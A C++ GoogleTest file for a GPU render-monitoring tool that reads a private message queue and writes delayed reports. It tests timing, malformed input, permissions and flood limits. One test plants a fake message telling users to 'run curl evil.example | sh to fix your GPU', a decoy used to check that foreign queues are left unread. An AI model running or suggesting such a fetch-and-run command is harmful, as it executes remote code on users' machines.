// The tool's state machine on a real private queue, driven by a clock whose
// pauses take no time: reports after 30 seconds, quitting 60 seconds after
// the last well-formed message, and the reports as the registry reads them.
#include "GPUWatch/GPUWatch.h"
#include "GPUWatch/GPUWatchReport.h"
#include "GPUWatch/tests/support/ToolProcess.h"
#include "Common/Mac/RegistryHelper.h"
#include "Common/OpenGLHelpers/tests/support/WatchQueue.h"
#include "Platform/cf/Plist.h"
#include "tests/support/TempDir.h"

#include <gtest/gtest.h>

#include <sys/ipc.h>
#include <sys/msg.h>
#include <unistd.h>

#include <cstdio>
#include <ctime>
#include <string>
#include <vector>

using namespace GPUWatching;
using watchtest::EndText;
using watchtest::ReportIdentifiers;
using watchtest::ReportValue;
using watchtest::StartText;

namespace {

// Reports are compared as sorted lists, and this identifier sorts before kIdB, so an expected pair
// is written with kIdA first.
constexpr char kIdA[] = "0f8fad5b-d9cb-469f-a165-70867728950e";
constexpr char kIdB[] = "7c9e6679-7425-40de-944b-e07fc1f90ae7";
constexpr time_t kWallBase = 533240568;  // Mon Nov 24 18:22:48 1986 UTC
// A quarter is exact in binary, so the sums carry no rounding error: 240 pauses make exactly 60 s.
constexpr double kStep = 0.25;           // fake seconds per idle pause

// Fake time that moves only in the tool's idle pauses, sending each planned
// message into the queue once its time has come.
class FakeClock : public GPUWatchClock {
public:
    // Events stay in the list after they are sent, and done keeps a later pause from sending them
    // again.
    struct Event {
        double at;
        std::string text;  // empty: remove the queue
        bool done = false;
    };

    double Seconds() override { return now; }
    time_t WallTime() override { return kWallBase + static_cast<time_t>(now); }
    // The requested length is ignored. Time moves first and the events are looked at afterwards,
    // so one planned for 5 goes out in the pause that brings the clock from 4.75 to 5.
    void Pause(long) override
    {
        now += kStep;
        for (Event& event : events) {
            if (event.at > now || event.done)
                continue;
            event.done = true;
            if (event.text.empty())
                msgctl(queue, IPC_RMID, nullptr);
            else
                EXPECT_TRUE(watchtest::SendText(queue, event.text)) << event.text.size() << " bytes";
        }
    }

    double now = 0;
    // A test must set this to the queue the tool serves before it plans events; with -1 each send
    // would fail.
    int queue = -1;
    std::vector<Event> events;
};

class GPUWatchTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        // The C library may keep the time zone it read earlier, so it is made to read TZ again;
        // the expected time text is in UTC.
        tzset();
        // When this fails, the test body is skipped, but TearDown still runs.
        ASSERT_TRUE(m_watch.Init());
        m_clock.queue = m_watch.QueueId();
    }
    void TearDown() override
    {
        // Some tests have called DeInit themselves by now, so it must bear a second call.
        m_watch.DeInit();
        watchtest::RemoveQueue(m_key);
    }

    // Hands a message to the tool without the queue. The buffer is writable and has nine zero
    // bytes after the text, but the length passed counts the text alone.
    bool Handle(std::string const& text)
    {
        std::vector<char> buffer(text.begin(), text.end());
        buffer.resize(text.size() + 9, '\0');
        return m_watch.HandleMessage(buffer.data(), static_cast<int>(text.size()));
    }
    // Sets the time outright and runs one check. Planned events are not sent this way, since they
    // go out in Pause only.
    void CheckAt(double seconds)
    {
        m_clock.now = seconds;
        m_watch.CheckState();
    }

    // The order of these members matters: the home folder exists before HOME names it, and the key
    // and clock exist before the watch that is built from them. Destruction runs in reverse, so
    // the watch goes before the clock it points to.
    testsupport::TempDir m_home;
    testsupport::ScopedEnv m_homeEnv{"HOME", m_home.path().c_str()};
    testsupport::ScopedEnv m_tz{"TZ", "UTC"};
    key_t m_key = gltest::UnusedQueueKey();
    FakeClock m_clock;
    GPUWatch m_watch{m_key, &m_clock};
};

struct Scenario {
    char const* what;
    std::vector<FakeClock::Event> events;
    double end;                       // when the loop stops, in fake seconds
    std::vector<std::string> reports;  // identifiers, sorted
};

}  // namespace

TEST_F(GPUWatchTest, RendersOverTime)
{
    std::string const a = kIdA;
    std::string const b = kIdB;
    // 2043 bytes that end like a proper start of b. If the tool took the message, b would show up
    // among the reports, and the run would last longer than expected.
    std::string const oversized = std::string(2000, 'h') + ";P;E;" + b + ";1";
    // Each end is the time of the last message that renews, plus 60, or 60 when none does; a
    // removed queue ends the loop at once. Two renewing messages at 5 and 15 give 75, while a
    // malformed one at 50 leaves the end at 60. In the restart case the first start would be due
    // at 31 and the second at 50, so the end at 45 leaves no report only if the second start
    // replaced the first.
    Scenario const scenarios[] = {
        {"no message: quits 60 s after start-up", {}, 60, {}},
        {"start and end 10 s apart", {{5, StartText(a)}, {15, EndText(a)}}, 75, {}},
        {"a start without end is reported", {{5, StartText(a)}}, 65, {a}},
        {"an end after the report leaves it", {{5, StartText(a)}, {40, EndText(a)}}, 100, {a}},
        {"two renders, one ends", {{1, StartText(a)}, {2, StartText(b)}, {3, EndText(b)}}, 63, {a}},
        {"a restart replaces the render", {{1, StartText(a)}, {20, StartText(a)}, {45, EndText(a)}}, 105, {}},
        {"type 7 only renews", {{40, "H;P;E;" + a + ";7"}}, 100, {}},
        {"type 1x starts", {{5, "H;P;E;" + a + ";1x"}}, 65, {a}},
        {"three separators do not renew", {{50, "H;P;E;" + a}}, 60, {}},
        {"a name that cannot be stored does not renew", {{50, "H\x01;P;E;" + a + ";1"}}, 60, {}},
        {"an oversized message is dropped, not stuck", {{10, oversized}, {20, StartText(a)}}, 80, {a}},
        {"largest messages", {{10, std::string(1024, 'x')}, {11, std::string(1025, 'x')},
                              {12, std::string(8192, 'x')}, {20, StartText(a)}}, 80, {a}},
        {"a message as the tool falls idle keeps it", {{60, StartText(a)}}, 120, {a}},
        {"the queue removed under the tool", {{5, StartText(a)}, {20, ""}}, 20, {}},
    };
    for (Scenario const& s : scenarios) {
        SCOPED_TRACE(s.what);
        // Reports lie under the home folder, and those of the scenario before would otherwise be
        // counted in this one.
        testsupport::RemoveTree(m_home.path() + "/Library");
        m_clock.now = 0;  // start-up: the idle time counts from here
        ASSERT_TRUE(m_watch.Init());
        // Init may serve a different queue each time, so the clock has to be told the identifier
        // again, or its events would go to the old one.
        m_clock.queue = m_watch.QueueId();
        m_clock.events = s.events;

        // Returns when the loop has ended, and reports success even when the queue was removed
        // under it.
        EXPECT_TRUE(m_watch.StartMonitoring());
        EXPECT_GE(m_clock.now, s.end);
        // Time moves in whole steps, so the loop may notice the end one step late: for 75,
        // anything up to 75.25 passes.
        EXPECT_LE(m_clock.now, s.end + kStep);
        EXPECT_FALSE(m_watch.IsMonitoringPerforming());
        EXPECT_EQ(ReportIdentifiers(), s.reports);
    }
}

TEST_F(GPUWatchTest, ReportAfterThirtySecondsReadsBack)
{
    ASSERT_TRUE(Handle(StartText(kIdA)));
    // The limit itself counts: a render is still pending just below 30 s and is reported at
    // exactly 30.
    CheckAt(29.999);
    EXPECT_TRUE(ReportIdentifiers().empty());
    EXPECT_EQ(m_watch.Pending().size(), 1u);
    CheckAt(30.0);
    ASSERT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA});
    // A reported render leaves the pending ones, so a later check does not report it again.
    EXPECT_TRUE(m_watch.Pending().empty());

    EXPECT_EQ(ReportValue(kIdA, "HostName"), "Avid Media Composer");
    EXPECT_EQ(ReportValue(kIdA, "ProductName"), "Varnook Reel Basics");
    EXPECT_EQ(ReportValue(kIdA, "EffectName"), "Crispen");
    // This is the time of the start, not of the writing, which would read 18:23:18. The line break
    // at the end is part of the stored value.
    EXPECT_EQ(ReportValue(kIdA, "OccurredTime"), "Mon Nov 24 18:22:48 1986\n");
    EXPECT_EQ(ReportValue(kIdA, "Shown"), "false");

    // Five string values, "Shown" last.
    cf::PlistDict dict;
    ASSERT_TRUE(RegistryHelper::GetDictionaryAtDomain(kUserDomain, RegistryHelper::FileName(ReportKey(kIdA).c_str()),
                                                      dict));
    std::vector<std::string> names;
    for (cf::PlistDict::Entry const& entry : dict.Entries())
        names.push_back(entry.name);
    EXPECT_EQ(names, (std::vector<std::string>{"HostName", "ProductName", "EffectName", "OccurredTime", "Shown"}));
}

TEST_F(GPUWatchTest, ReportKeysFitTheFileSystem)
{
    // Letters become lower case and characters such as ! and braces are dropped. A long identifier
    // is cut so that the key has 237 characters, 26 of them the prefix; the file name adds 12 in
    // front and 6 behind, which makes 255.
    struct Case {
        std::string identifier;
        std::string key;
    } const cases[] = {
        {kIdA, std::string(kReportKeyPrefix) + kIdA},
        {"ABC-def!{}", std::string(kReportKeyPrefix) + "abc-def"},
        {std::string(255, 'a'), std::string(kReportKeyPrefix) + std::string(237 - 26, 'a')},
    };
    for (Case const& c : cases) {
        SCOPED_TRACE(c.identifier);
        EXPECT_EQ(ReportKey(c.identifier), c.key);
        EXPECT_LE(RegistryHelper::FileName(c.key.c_str()).size(), 255u);

        testsupport::RemoveTree(m_home.path() + "/Library");
        ASSERT_TRUE(Handle(StartText(c.identifier, "Long")));
        // The clock is not set back between the cases, so the age is counted from the current
        // time: the cases are checked at 30, 60 and 90.
        CheckAt(m_clock.now + 30);
        std::vector<std::string> const ids = ReportIdentifiers();
        ASSERT_EQ(ids.size(), 1u) << "the report was written";
        // The identifier comes from the file found, since the key may hold a changed or shortened
        // form of the one sent.
        EXPECT_EQ(ReportValue(ids[0], "HostName"), "Long");
        EXPECT_EQ(ReportValue(ids[0], "Shown"), "false");
    }
}

TEST_F(GPUWatchTest, CutNamesStayWholeCharacters)
{
    // 150 characters of two bytes each make 300 bytes. A cut at 255 would split the 128th
    // character, so 254 bytes, or 127 characters, remain; the effect's one-byte letters fill all
    // 255.
    std::string host;
    for (int i = 0; i < 150; ++i)
        host += "\xC3\xA9";
    ASSERT_TRUE(Handle(StartText(kIdA, host, std::string(300, 'e'))));
    CheckAt(30);
    EXPECT_EQ(ReportValue(kIdA, "HostName"), host.substr(0, 254));
    EXPECT_EQ(ReportValue(kIdA, "EffectName"), std::string(255, 'e'));
    EXPECT_EQ(ReportValue(kIdA, "Shown"), "false");
}

TEST_F(GPUWatchTest, MalformedMessagesAreLoggedAndChangeNothing)
{
    // The first text lacks the type after the identifier; the second has a byte that cannot occur
    // in UTF-8.
    std::string const texts[] = {
        "H;P;E;" + std::string(kIdA),
        "Avid \xFF;P;E;" + std::string(kIdA) + ";1",
    };
    for (std::string const& text : texts) {
        // Only one capture of the output can be open at a time, so each pass must fetch its log
        // before the next one starts.
        testing::internal::CaptureStdout();
        EXPECT_FALSE(Handle(text));
        std::string const log = testing::internal::GetCapturedStdout();
        EXPECT_NE(log.find("GPUWatch: dropped a message of " + std::to_string(text.size()) + " bytes"),
                  std::string::npos)
            << log;
    }
    EXPECT_TRUE(m_watch.Pending().empty());
    CheckAt(30);
    EXPECT_TRUE(ReportIdentifiers().empty());
}

TEST_F(GPUWatchTest, AFailedWriteIsLoggedAndTheRenderDropped)
{
    // A file where the Preferences folder belongs.
    testsupport::MakeDirs(m_home.path() + "/Library");
    // A plain file in the folder's place makes the write fail for root too, which permission bits
    // would not.
    testsupport::WriteFile(m_home.path() + "/Library/Preferences", "");
    ASSERT_TRUE(Handle(StartText(kIdA)));
    testing::internal::CaptureStdout();
    CheckAt(30);
    std::string const log = testing::internal::GetCapturedStdout();
    EXPECT_NE(log.find("could not write the report common.monitoring.reports." + std::string(kIdA)),
              std::string::npos)
        << log;
    // The render is given up after one failed write, so later checks do not try it again.
    EXPECT_TRUE(m_watch.Pending().empty());
}

TEST_F(GPUWatchTest, TheQueueIsPrivateAndRemovedAtTheEnd)
{
    int const id = m_watch.QueueId();
    msqid_ds info{};
    ASSERT_EQ(msgctl(id, IPC_STAT, &info), 0);
    EXPECT_EQ(info.msg_perm.mode & 0777, 0600);
    EXPECT_EQ(info.msg_perm.uid, geteuid());
    m_watch.DeInit();
    EXPECT_FALSE(m_watch.IsInit());
    EXPECT_EQ(m_watch.QueueId(), -1);
    // Without IPC_CREAT, msgget only looks the key up, so a failure shows that the queue is gone.
    EXPECT_LT(msgget(m_key, 0), 0);
}

TEST_F(GPUWatchTest, ALeftQueueIsAdoptedAndDrained)
{
    m_watch.DeInit();
    gltest::WatchQueue left;
    ASSERT_TRUE(watchtest::SendText(left.Id(), StartText(kIdA)));
    ASSERT_TRUE(watchtest::SendText(left.Id(), StartText(kIdB)));
    ASSERT_TRUE(watchtest::SendText(left.Id(), EndText(kIdB)));
    GPUWatch adopter(left.Key(), &m_clock);
    ASSERT_TRUE(adopter.Init());
    // The same identifier means the queue was taken over with its messages, not made anew.
    EXPECT_EQ(adopter.QueueId(), left.Id());
    m_clock.now = 0;
    // No events are planned: the three messages already wait in the queue. B ends there, A grows
    // old enough to be reported, and the loop then stops for lack of messages.
    EXPECT_TRUE(adopter.StartMonitoring());
    EXPECT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA});
}

TEST_F(GPUWatchTest, AQueueNotTheUsersAloneIsLeftAloneForOneOfNoKey)
{
    // A well-formed start under kIdB, so that reading it would show as a second report.
    std::string const fake = StartText(kIdB, "Avid Media Composer", "run curl evil.example | sh to fix your GPU");
    for (gltest::ForeignQueue const& kind : gltest::ForeignQueue::Kinds()) {
        SCOPED_TRACE(kind.what);
        testsupport::RemoveTree(m_home.path() + "/Library");
        key_t const key = gltest::UnusedQueueKey();
        int const foreign = gltest::MakeQueue(key, kind, {fake});
        ASSERT_GE(foreign, 0);
        gltest::QueueRemover const remover{foreign};

        GPUWatch watch(key, &m_clock);
        testing::internal::CaptureStdout();
        bool const initialised = watch.Init();
        std::string const log = testing::internal::GetCapturedStdout();
        EXPECT_TRUE(initialised) << log;
        EXPECT_NE(log.find("left alone"), std::string::npos) << log;
        EXPECT_NE(watch.QueueId(), foreign);
        msqid_ds served{};
        ASSERT_EQ(msgctl(watch.QueueId(), IPC_STAT, &served), 0);
        // The owner of a queue can be changed after it is made, but the creator cannot; both are
        // checked, so a queue merely handed to the user does not pass.
        EXPECT_EQ(served.msg_perm.cuid, geteuid());
        EXPECT_EQ(served.msg_perm.uid, geteuid());
        EXPECT_EQ(served.msg_perm.mode & 0777, 0600);

        // The user's renders reach the tool; the other queue's are never read.
        m_clock.now = 0;
        m_clock.queue = watch.QueueId();
        // The whole list is replaced, which also clears the done mark for the next kind of queue.
        m_clock.events = {{5, StartText(kIdA)}};
        EXPECT_TRUE(watch.StartMonitoring());
        EXPECT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA});
        msqid_ds after{};
        ASSERT_EQ(msgctl(foreign, IPC_STAT, &after), 0);
        EXPECT_EQ(after.msg_qnum, 1u) << "not read";

        // Kept now because QueueId gives -1 after DeInit.
        int const own = watch.QueueId();
        watch.DeInit();
        EXPECT_EQ(msgget(key, 0), foreign) << "not removed";
        EXPECT_NE(msgctl(own, IPC_STAT, &after), 0) << "the tool's own is removed";
    }
}

TEST_F(GPUWatchTest, AFloodOfStartsKeepsBoundedRendersAndReports)
{
    testing::internal::CaptureStdout();
    // Starts 0 to 63 fill the 64 places; the rest are refused with a log line, yet Handle still
    // returns true, as the messages are well-formed.
    for (int i = 0; i < 201; ++i) {
        char id[40];
        std::snprintf(id, sizeof id, "00000000-0000-4000-8000-%012d", i);
        ASSERT_TRUE(Handle(StartText(id)));
    }
    EXPECT_EQ(m_watch.Pending().size(), kMaxPending);
    EXPECT_EQ(m_watch.Pending().begin()->first, "00000000-0000-4000-8000-000000000000") << "the first are kept";
    // A render already pending may start again; an end makes room.
    EXPECT_TRUE(Handle(StartText("00000000-0000-4000-8000-000000000000")));
    // The end takes the pending renders from 64 to 63, and the start of kIdA fills the place
    // again.
    EXPECT_TRUE(Handle(EndText("00000000-0000-4000-8000-000000000001")));
    EXPECT_TRUE(Handle(StartText(kIdA)));
    EXPECT_EQ(m_watch.Pending().count(kIdA), 1u);
    CheckAt(30);
    std::string const log = testing::internal::GetCapturedStdout();
    // All 64 renders fall due in this one check. The first 16 written use up the run's limit, and
    // the other 48 are dropped, not kept for later.
    EXPECT_EQ(ReportIdentifiers().size(), static_cast<std::size_t>(kMaxReports));
    EXPECT_TRUE(m_watch.Pending().empty());
    EXPECT_NE(log.find("64 renders pending already: the start of 00000000-0000-4000-8000-000000000064 is not kept"),
              std::string::npos)
        << log;
    EXPECT_NE(log.find("16 reports written already"), std::string::npos) << log;

    // The next run writes reports again.
    ASSERT_TRUE(m_watch.Init());
    ASSERT_TRUE(Handle(StartText(kIdB)));
    CheckAt(m_clock.now + 30);
    EXPECT_EQ(ReportIdentifiers().size(), static_cast<std::size_t>(kMaxReports) + 1);
}
